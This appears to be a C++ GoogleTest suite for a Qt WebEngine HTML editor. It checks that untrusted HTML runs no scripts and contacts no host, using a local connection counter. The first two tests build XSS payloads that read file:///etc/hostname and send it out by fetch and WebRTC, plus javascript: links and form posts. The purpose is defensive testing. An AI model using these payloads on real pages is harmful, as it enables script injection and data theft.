#include "lib/htmleditor/IEHTMLEditFormUnit.h"

#include <gtest/gtest.h>

#include <signal.h>
#include <unistd.h>
#include <QAction>
#include <QComboBox>
#include <QDir>
#include <QEventLoop>
#include <QHostAddress>
#include <QImage>
#include <QLineEdit>
#include <QMenu>
#include <QPushButton>
#include <QSignalSpy>
#include <QSpinBox>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QTimer>
#include <QToolBar>
#include <QToolButton>
#include <QWebEnginePage>
#include <fstream>
#include <functional>
#include <memory>
#include <stdexcept>

#include "lib/NovixWebFolders.h"
#include "lib/htmleditor/IEHTMLEditImageUnit.h"
#include "lib/htmleditor/IEHTMLEditTableUnit.h"
#include "lib/ui/IEFrameProfile.h"
#include "tests/lib/htmleditor/HTMLEditorTestSupport.h"

namespace {

// A host on 127.0.0.1 that counts and drops every connection: the addresses a text names point
// at it, so that anything the editor would fetch or follow shows in the count.
class ConnectionCounter {
 public:
  ConnectionCounter() {
    QObject::connect(&Listener, &QTcpServer::newConnection, [this] {
      while (QTcpSocket* socket = Listener.nextPendingConnection()) {
        ++Count;
        socket->abort();
      }
    });
  }
  bool Listen() { return Listener.listen(QHostAddress::LocalHost); }
  std::string Host() const { return "http://127.0.0.1:" + std::to_string(Listener.serverPort()); }
  int Connections() const { return Count; }

 private:
  QTcpServer Listener;
  int Count = 0;
};

class EditorTest : public ::testing::Test {
 protected:
  // Each test process has an image folder of its own under the program's document root.
  void SetUp() override {
    DocumentRootFolder = "DocumentRoot/";
    ImageFolder = "TestData/images-" + std::to_string(getpid()) + "/";
  }
  void TearDown() override { QDir(QString::fromStdString(ImageFolderPath())).removeRecursively(); }

  static QString Script(TIEHTMLEditForm* form, const QString& script) {
    const auto result = form->RunScript(script);
    EXPECT_TRUE(result.has_value()) << script.toStdString();
    return result ? result->toString() : QString();
  }

  // Puts the caret at the end of the body.
  static void CaretToEnd(TIEHTMLEditForm* form) {
    Script(form,
           "(function () { const r = document.createRange(); r.selectNodeContents(document.body);"
           " r.collapse(false); const s = getSelection(); s.removeAllRanges(); s.addRange(r);"
           " return ''; })()");
  }

  // An assertion that ends a step early still closes the editor, so that the test goes on.
  struct ClosesOnFailure {
    TIEHTMLEditForm* Form;
    ~ClosesOnFailure() {
      if (Form->isVisible())
        Form->reject();
    }
  };

  // Hands the menu to the action once it shows; gives up after about ten seconds.
  static void WhenShown(QMenu* menu, std::function<void(QMenu*)> action, int attempts = 2000) {
    QTimer::singleShot(5, menu, [menu, action, attempts] {
      if (menu->isVisible())
        action(menu);
      else if (attempts > 0)
        WhenShown(menu, action, attempts - 1);
    });
  }

  // Waits, within a bound, until the condition holds.
  static bool WaitFor(const std::function<bool()>& condition) {
    for (int i = 0; i < 1000 && !condition(); ++i)
      QTest::qWait(10);
    return condition();
  }
  // The picture's file arrived in the document.
  static bool WaitForPicture(TIEHTMLEditForm* form, int index) {
    const QString probe =
        QString("String(document.images[%1].complete && document.images[%1].naturalWidth)")
            .arg(index);
    return WaitFor([&] { return Script(form, probe) == "30"; });
  }
  // A point of the element in the view: dx, dy from its top left corner, or its middle for -1.
  static QPoint At(TIEHTMLEditForm* form, const QString& element, int dx, int dy) {
    const QStringList xy =
        Script(form, "(function () { const r = " + element +
                         ".getBoundingClientRect(); return [r.left, r.top, r.width, r.height]"
                         ".join(','); })()")
            .split(',');
    EXPECT_EQ(xy.size(), 4);
    if (xy.size() != 4)
      return {};
    const double x = xy[0].toDouble() + (dx < 0 ? xy[2].toDouble() / 2 : dx);
    const double y = xy[1].toDouble() + (dy < 0 ? xy[3].toDouble() / 2 : dy);
    return {static_cast<int>(x), static_cast<int>(y)};
  }
  // A right-button click on the document, where the browser takes its mouse input.
  static void RightClick(TIEHTMLEditForm* form, const QPoint& at) {
    QWidget* document = form->CppWebBrowser1->focusProxy();
    ASSERT_NE(document, nullptr);
    QTest::mousePress(document, Qt::RightButton, {}, at);
    QTest::mouseRelease(document, Qt::RightButton, {}, at);
  }
  static void ChooseFirstItem(QMenu* menu) {
    QTest::keyClick(menu, Qt::Key_Down);
    QTest::keyClick(menu, Qt::Key_Return);
  }

  MessageRecorder Messages;
};

// A text from a test written elsewhere shows its pictures from the document root and reaches
// nothing else: no host, by a picture's source, a refresh, an inner frame or a script. None of its
// scripts runs: not a script element, not an event handler, not one inside SVG or an inner frame;
// each would mark the document and call the host.
TEST_F(EditorTest, ATextReachesNothingButTheDocumentRootAndRunsNoScriptOfItsOwn) {
  QDir().mkpath(QString::fromStdString(ImageFolderPath()));
  std::ofstream(ImageFolderPath() + "p.svg")
      << "<svg xmlns='http://www.w3.org/2000/svg' width='7' height='5'/>";
  ConnectionCounter listener;
  ASSERT_TRUE(listener.Listen());
  const std::string host = listener.Host();
  const auto attack = [&host](const std::string& mark) {
    return "document.documentElement.setAttribute('data-ran', '" + mark +
           "'); fetch('file:///etc/hostname').then(function (r) { return r.text(); })"
           ".then(function (t) { fetch('" +
           host + "/?' + t); }); try { var c = new RTCPeerConnection({iceServers: [{urls: 'turn:" +
           host.substr(7) +
           "?transport=tcp', username: 'u', credential: 'c'}]}); c.createDataChannel('d');"
           " c.createOffer().then(function (o) { c.setLocalDescription(o); }); } catch (e) {}"
           " location.href = '" +
           host + "/away';";
  };
  std::string text = "<p>x</p><img id=\"p\" src=\"" + ImageFolder + "p.svg\"><img src=\"" + host +
                     "/remote.png\"><img src=\"x\" onerror=\"" + attack("onerror") + "\"><script>" +
                     attack("script") + "</script><svg onload=\"" + attack("svg") + "\"><script>" +
                     attack("svg script") +
                     "</script></svg><meta http-equiv=\"refresh\" content=\"0;url=" + host +
                     "/refresh\"><iframe srcdoc=\"<script>parent.document.documentElement."
                     "setAttribute('data-ran', 'frame')</script><img src=" +
                     host + "/framed.png>\"></iframe>";
  WhenModal<TIEHTMLEditForm>([&](TIEHTMLEditForm* form) {
    QString loaded;
    for (int i = 0; i < 500 && loaded != "7"; ++i) {
      QTest::qWait(20);
      loaded = Script(form, "String(document.getElementById('p').naturalWidth)");
    }
    EXPECT_EQ(loaded, "7");
    // Time for a script or a connection that would come, before both are asked.
    QTest::qWait(1500);
    EXPECT_EQ(Script(form, "String(document.documentElement.getAttribute('data-ran'))"), "null");
    EXPECT_EQ(Script(form, "String(document.querySelectorAll('script').length)"), "2");
    form->CancelButton->click();
  });
  EXPECT_FALSE(EditHTMLText(text));
  EXPECT_EQ(listener.Connections(), 0);
}

// Clicked by the author, a link, a button or a field of the text goes nowhere: not a script's
// address, not a host, not a file, by a click, a click with Ctrl or the middle button, or Enter
// in a field. The text's names that shadow the document's own (body, open, images) do not reach
// the editor's scripts: the text opens whole and saves unchanged.
TEST_F(EditorTest, ClicksOnTheTextsLinksAndFormsGoNowhere) {
  ConnectionCounter listener;
  ASSERT_TRUE(listener.Listen());
  const std::string host = listener.Host();
  const std::string mark = "document.documentElement.setAttribute('data-ran', 'link')";
  const std::string initial =
      "<p><a id=\"j\" href=\"javascript:" + mark + "\">J</a> <a id=\"h\" href=\"" + host +
      "/link\" target=\"_blank\">H</a> <a id=\"f\" href=\"file:///etc/hostname\">F</a></p>"
      "<svg width=\"40\" height=\"20\"><a id=\"s\" href=\"javascript:" +
      mark + "\"><rect width=\"40\" height=\"20\"/></a></svg><form name=\"body\" action=\"" + host +
      "/form\"><input id=\"i\" name=\"q\" value=\"v\"><button id=\"b\">Go</button></form>"
      "<img name=\"open\" alt=\"\"><img name=\"images\" alt=\"\">";
  std::string text = initial;
  WhenModal<TIEHTMLEditForm>([&](TIEHTMLEditForm* form) {
    const ClosesOnFailure closer{form};
    EXPECT_EQ(Script(form, "String(document.querySelectorAll('a, form, img').length)"), "7");
    QWidget* document = form->CppWebBrowser1->focusProxy();
    ASSERT_NE(document, nullptr);
    for (const char* id : {"j", "h", "f", "s", "b"}) {
      const QPoint at = At(form, QString("document.getElementById('%1')").arg(id), -1, -1);
      QTest::mouseClick(document, Qt::LeftButton, {}, at);
      QTest::mouseClick(document, Qt::LeftButton, Qt::ControlModifier, at);
      QTest::mouseClick(document, Qt::MiddleButton, {}, at);
    }
    QTest::mouseClick(document, Qt::LeftButton, {}, At(form, "document.getElementById('i')", 2, 2));
    QTest::keyClick(document, Qt::Key_Return);
    // Time for a navigation or a connection that would come, before both are asked.
    QTest::qWait(1500);
    EXPECT_EQ(Script(form, "String(document.documentElement.getAttribute('data-ran'))"), "null");
    EXPECT_EQ(form->CppWebBrowser1->page()->url().toString().toStdString(),
              IEFrameProfile::DocumentRootFrameURL());
    form->CancelButton->click();
  });
  EXPECT_FALSE(EditHTMLText(text));
  EXPECT_EQ(listener.Connections(), 0);
  EXPECT_EQ(text, initial);
  WhenModal<TIEHTMLEditForm>([](TIEHTMLEditForm* form) { form->OkButton->click(); });
  bool edited = true;
  ASSERT_TRUE(EditHTMLText(text, edited));
  EXPECT_FALSE(edited);
  EXPECT_EQ(text, initial);
}

// Every kind of outside resource a text may name reaches no host: a base address, a style sheet
// and its imports, CSS pictures, an object, an embed, a video's poster, an SVG use and image, a
// source set, a table's background.
TEST_F(EditorTest, ResourcesOfEveryKindReachNoHost) {
  ConnectionCounter listener;
  ASSERT_TRUE(listener.Listen());
  const std::string h = listener.Host();
  std::string text =
      "<base href=\"" + h + "/\"><link rel=\"stylesheet\" href=\"" + h +
      "/s.css\"><style>@import url(" + h + "/i.css); p { background: url(" + h +
      "/p.png) } @font-face { font-family: f; src: url(" + h +
      "/f.woff) } b { font-family: f }</style><p style=\"background-image: url(" + h +
      "/q.png)\"><b>x</b></p><img src=\"rel.png\" srcset=\"" + h + "/s.png 2x\"><object data=\"" +
      h + "/o.html\"></object><embed src=\"" + h + "/e.swf\"><video poster=\"" + h +
      "/v.png\" src=\"" + h + "/v.mp4\"></video><audio src=\"" + h +
      "/a.mp3\" autoplay></audio><svg><use href=\"" + h + "/u.svg#a\"/><image href=\"" + h +
      "/i.png\" width=\"9\" height=\"9\"/></svg><table background=\"" + h +
      "/t.png\"><tr><td>1</td></tr></table><iframe src=\"" + h + "/f.html\"></iframe>";
  WhenModal<TIEHTMLEditForm>([&](TIEHTMLEditForm* form) {
    const ClosesOnFailure closer{form};
    EXPECT_EQ(Script(form, "String(document.querySelectorAll('object, embed, video, use').length)"),
              "4");
    QTest::qWait(1500);
    form->CancelButton->click();
  });
  EXPECT_FALSE(EditHTMLText(text));
  EXPECT_EQ(listener.Connections(), 0);
}

TEST_F(EditorTest, SavesFormattingTablesAndImagesAsBodyTextWithRelativeImages) {
  std::string text =
      "<html><head><title>T</title><style>p{color:red}</style></head>"
      "<body bgcolor=\"red\"><p>Привет «мир» №</p><img "
      "src=\"TestData/images/a.jpg\"></body></html>";
  WhenModal<TIEHTMLEditForm>([](TIEHTMLEditForm* form) {
    EXPECT_EQ(form->windowTitle(), "HTML редактор");
    EXPECT_EQ(Script(form, "document.designMode"), "on");
    EXPECT_TRUE(form->OnOffToolButton->isChecked());
    EXPECT_TRUE(form->BoldToolButton->isEnabled());
    // The font names: seven fixed ones, then one group per named character set.
    const QList<QAction*> names = form->FontNamePopupMenu->actions();
    ASSERT_GE(names.size(), 7);
    const char* fixed[] = {"Arial",  "Courier New",     "Helvetica", "sans-serif",
                           "Tahoma", "Times New Roman", "Verdana"};
    for (int i = 0; i < 7; ++i) {
      EXPECT_EQ(names[i]->data().toString(), fixed[i]);
      EXPECT_EQ(names[i]->menu(), nullptr);
    }
    for (qsizetype i = 7; i < names.size(); ++i)
      EXPECT_NE(names[i]->menu(), nullptr) << names[i]->text().toStdString();
    const QList<QAction*> sizes = form->FontSizePopupMenu->actions();
    ASSERT_EQ(sizes.size(), 7);
    EXPECT_EQ(sizes[0]->text(), "xx-small");
    EXPECT_EQ(sizes[6]->data().toInt(), 7);
    // While editing, images are absolute addresses under the frame's document root.
    EXPECT_EQ(Script(form, "document.images[0].getAttribute('src')").toStdString(),
              IEFrameProfile::DocumentRootFrameURL() + "TestData/images/a.jpg");
    EXPECT_EQ(Script(form, "document.head.innerHTML"), "");
    EXPECT_EQ(Script(form,
                     "(function () { const t = document.querySelector('p').firstChild;"
                     " const r = document.createRange(); r.setStart(t, 0); r.setEnd(t, 6);"
                     " const s = getSelection(); s.removeAllRanges(); s.addRange(r);"
                     " return s.toString(); })()"),
              "Привет");
    form->BoldToolButtonClick();

    CaretToEnd(form);
    WhenModal<TQuizaIETableForm>([](TQuizaIETableForm* table) { table->OkButton->click(); });
    form->TableToolButtonClick();

    CaretToEnd(form);
    WhenModal<TIEHTMLEditImageForm>([](TIEHTMLEditImageForm* image) {
      image->FilenameEdit->setText(QString::fromStdString(ImageFolderPath()) + "photo.jpg");
      image->WidthEdit->setText("20");
      image->HeightEdit->setText("abc");
      image->AlignComboBox->setCurrentIndex(3);
      image->OkButton->click();
    });
    form->ImageToolButtonClick();
    form->OkButton->click();
  });
  ASSERT_TRUE(EditHTMLText(text));
  EXPECT_EQ(text,
            "<p><b>Привет</b> &#171;мир&#187; &#8470;</p><img src=\"TestData/images/a.jpg\">"
            "<table border=\"1\" cellspacing=\"0\" cellpadding=\"0\" width=\"100\"><tbody>"
            "<tr><td></td><td></td></tr><tr><td></td><td></td></tr></tbody></table>"
            "<img src=\"" +
                ImageFolder +
                "photo.jpg\" width=\"20\" alt=\"\" hspace=\"0\" "
                "vspace=\"0\" align=\"center\">");
  EXPECT_TRUE(Messages.Texts().empty());
}

TEST_F(EditorTest, RightClicksOpenThePropertiesOfTablesAndImagesAndCancelKeepsTheText) {
  ASSERT_TRUE(QDir().mkpath(QString::fromStdString(ImageFolderPath())));
  QImage picture(30, 20, QImage::Format_RGB32);
  picture.fill(Qt::green);
  ASSERT_TRUE(picture.save(QString::fromStdString(ImageFolderPath()) + "p.png"));
  const std::string initial =
      "<table border=\"1\" cellspacing=\"4\" width=\"50%\" align=\"left\">"
      "<tbody><tr><td>a</td><td>b</td></tr></tbody></table>"
      "<p>x<img src=\"" +
      ImageFolder + "p.png\" alt=\"A\" align=\"center\"></p>";
  std::string text = initial;
  WhenModal<TIEHTMLEditForm>([](TIEHTMLEditForm* form) {
    const ClosesOnFailure closer{form};
    ASSERT_TRUE(WaitForPicture(form, 0));

    // On the table's border: the menu, and its one command opens the table's properties.
    RightClick(form, At(form, "document.querySelector('table')", 1, 1));
    ASSERT_TRUE(WaitFor([form] { return form->TablePopupMenu->isVisible(); }));
    EXPECT_TRUE(form->DocHandler->HasTable());
    EXPECT_FALSE(form->DocHandler->HasImage());
    WhenModal<TQuizaIETableForm>([](TQuizaIETableForm* table) {
      EXPECT_EQ(table->RowCountUpDown->value(), 1);
      EXPECT_EQ(table->ColumnCountUpDown->value(), 2);
      EXPECT_FALSE(table->RowCountUpDown->isEnabled());
      EXPECT_EQ(table->CellSpasingUpDown->value(), 4);
      EXPECT_EQ(table->TableWidthUpDown->value(), 0);
      EXPECT_EQ(table->AlignComboBox->currentIndex(), 3);
      table->BorderUpDown->setValue(3);
      table->AlignComboBox->setCurrentIndex(0);  // "<нет>" keeps the alignment
      table->OkButton->click();
    });
    ChooseFirstItem(form->TablePopupMenu);
    EXPECT_EQ(Script(form,
                     "(function () { const t = document.querySelector('table');"
                     " return [t.getAttribute('border'), t.getAttribute('width'),"
                     " t.getAttribute('align')].join(','); })()"),
              "3,0,left");

    // Inside a cell there is no menu, and the table is forgotten.
    const unsigned Before = form->DocHandler->Requests();
    RightClick(form, At(form, "document.querySelector('td')", -1, -1));
    ASSERT_TRUE(WaitFor([&] { return form->DocHandler->Requests() > Before; }));
    Script(form, "''");  // the handler's question was asked before this one: answered too
    EXPECT_FALSE(form->DocHandler->HasTable());
    EXPECT_FALSE(form->TablePopupMenu->isVisible());

    // The image: its dialog shows the name relative to the image folder.
    RightClick(form, At(form, "document.images[0]", -1, -1));
    ASSERT_TRUE(WaitFor([form] { return form->TablePopupMenu->isVisible(); }));
    EXPECT_TRUE(form->DocHandler->HasImage());
    WhenModal<TIEHTMLEditImageForm>([](TIEHTMLEditImageForm* image) {
      EXPECT_EQ(image->FilenameEdit->text(), "p.png");
      EXPECT_EQ(image->WidthEdit->text(), "30");
      EXPECT_EQ(image->HeightEdit->text(), "20");
      EXPECT_EQ(image->AltEdit->text(), "A");
      EXPECT_EQ(image->AlignComboBox->currentIndex(), 3);
      image->AltEdit->setText("B");
      image->HeightEdit->setText("");
      image->AlignComboBox->setCurrentIndex(0);
      image->OkButton->click();
    });
    ChooseFirstItem(form->TablePopupMenu);
    EXPECT_EQ(Script(form,
                     "(function () { const i = document.images[0];"
                     " return [i.getAttribute('src'), i.getAttribute('width'),"
                     " i.getAttribute('height'), i.getAttribute('alt'),"
                     " i.getAttribute('align')].join(','); })()")
                  .toStdString(),
              IEFrameProfile::ImageFolderFrameURL() + "p.png,30,,B,center");
    form->CancelButton->click();
  });
  EXPECT_FALSE(EditHTMLText(text));
  EXPECT_EQ(text, initial);
  EXPECT_TRUE(Messages.Texts().empty());
}

// Esc cancels with the caret in the document; every command has its button at the editor's
// size; pictures named from the document root show and keep their names.
TEST_F(EditorTest, EscCancelsFromTheDocumentAndEveryButtonFitsAndRootPicturesShow) {
  ASSERT_TRUE(QDir().mkpath(QString::fromStdString(ImageFolderPath())));
  QImage picture(30, 20, QImage::Format_RGB32);
  picture.fill(Qt::blue);
  ASSERT_TRUE(picture.save(QString::fromStdString(ImageFolderPath()) + "root.png"));
  const std::string initial = "<p>Текст<img src=\"/" + ImageFolder + "root.png\"></p>";
  std::string text = initial;
  WhenModal<TIEHTMLEditForm>([](TIEHTMLEditForm* form) {
    const ClosesOnFailure closer{form};
    EXPECT_EQ(form->size(), QSize(526, 340));
    ASSERT_TRUE(WaitForPicture(form, 0));
    EXPECT_EQ(Script(form, "document.images[0].getAttribute('src')").toStdString(),
              "/" + ImageFolder + "root.png");

    auto* extension = form->ToolBar->findChild<QWidget*>("qt_toolbar_ext_button");
    EXPECT_TRUE(extension == nullptr || !extension->isVisible());
    for (QAction* action : form->ToolBar->actions()) {
      if (!action->isVisible() || action->isSeparator())
        continue;
      QWidget* button = form->ToolBar->widgetForAction(action);
      ASSERT_NE(button, nullptr) << action->toolTip().toStdString();
      EXPECT_TRUE(button->isVisible()) << action->toolTip().toStdString();
      EXPECT_TRUE(form->ToolBar->rect().contains(button->geometry()))
          << action->toolTip().toStdString();
    }
    // The button drops its menu down and waits in it until it closes.
    auto shown = std::make_shared<bool>(false);
    WhenShown(form->FontSizePopupMenu, [shown](QMenu* menu) {
      *shown = true;
      menu->close();
    });
    QTest::mouseClick(form->FontSizeToolButton, Qt::LeftButton);
    EXPECT_TRUE(*shown);

    // The caret in the text, then Esc.
    QWidget* document = form->CppWebBrowser1->focusProxy();
    ASSERT_NE(document, nullptr);
    QTest::mouseClick(document, Qt::LeftButton, {}, At(form, "document.querySelector('p')", 2, 2));
    QTest::keyClick(document, Qt::Key_Escape);
  });
  EXPECT_FALSE(EditHTMLText(text));
  EXPECT_EQ(text, initial);

  // Saved, the picture keeps its name from the document root.
  WhenModal<TIEHTMLEditForm>([](TIEHTMLEditForm* form) { form->OkButton->click(); });
  ASSERT_TRUE(EditHTMLText(text));
  EXPECT_EQ(text, "<p>Текст<img src=\"/" + ImageFolder + "root.png\"></p>");
}

// A picture named from the document root, as the sample tests name theirs: its properties show
// the name in the image folder, Ok with nothing changed closes the dialog, and the source written
// names the same file once.
TEST_F(EditorTest, PropertiesOfARootPictureKeepItsFile) {
  ASSERT_TRUE(QDir().mkpath(QString::fromStdString(ImageFolderPath())));
  QImage picture(30, 20, QImage::Format_RGB32);
  picture.fill(Qt::red);
  ASSERT_TRUE(picture.save(QString::fromStdString(ImageFolderPath()) + "root.png"));
  std::string text = "<p>x<img src=\"/" + ImageFolder + "root.png\" alt=\"A\"></p>";
  WhenModal<TIEHTMLEditForm>([](TIEHTMLEditForm* form) {
    const ClosesOnFailure closer{form};
    ASSERT_TRUE(WaitForPicture(form, 0));
    RightClick(form, At(form, "document.images[0]", -1, -1));
    ASSERT_TRUE(WaitFor([form] { return form->TablePopupMenu->isVisible(); }));
    auto shown = std::make_shared<bool>(false);
    WhenModal<TIEHTMLEditImageForm>([shown](TIEHTMLEditImageForm* image) {
      *shown = true;
      EXPECT_EQ(image->FilenameEdit->text().toStdString(), "root.png");
      QTest::mouseClick(image->OkButton, Qt::LeftButton);
      // Refused, the dialog would stay open.
      if (image->isVisible())
        image->reject();
    });
    ChooseFirstItem(form->TablePopupMenu);
    EXPECT_TRUE(*shown);
    EXPECT_EQ(Script(form, "document.images[0].getAttribute('src')").toStdString(),
              IEFrameProfile::ImageFolderFrameURL() + "root.png");
    ASSERT_TRUE(WaitForPicture(form, 0));
    QTest::mouseClick(form->OkButton, Qt::LeftButton);
  });
  ASSERT_TRUE(EditHTMLText(text));
  EXPECT_TRUE(Messages.Texts().empty()) << Messages.Texts().front();
  EXPECT_NE(text.find("src=\"" + ImageFolder + "root.png\""), std::string::npos) << text;
  EXPECT_NE(text.find("alt=\"A\""), std::string::npos) << text;
}

// A document whose renderer died gives nothing back: the caller's text stays, and the editor
// says so in Russian.
TEST_F(EditorTest, ALostDocumentIsReportedAndTheTextKept) {
  const std::string initial = "<p>Текст</p>";
  std::string text = initial;
  WhenModal<TIEHTMLEditForm>([](TIEHTMLEditForm* form) {
    const ClosesOnFailure closer{form};
    QSignalSpy gone(form->CppWebBrowser1->page(), &QWebEnginePage::renderProcessTerminated);
    ASSERT_GT(form->CppWebBrowser1->page()->renderProcessPid(), 0);
    ::kill(static_cast<pid_t>(form->CppWebBrowser1->page()->renderProcessPid()), SIGKILL);
    ASSERT_TRUE(gone.wait(60000));
    form->OkButton->click();
  });
  try {
    EditHTMLText(text);
    ADD_FAILURE() << "no error";
  } catch (const std::runtime_error& error) {
    EXPECT_STREQ(error.what(), "Документ редактора утрачен, изменения не могут быть сохранены");
  }
  EXPECT_EQ(text, initial);
}

}  // namespace
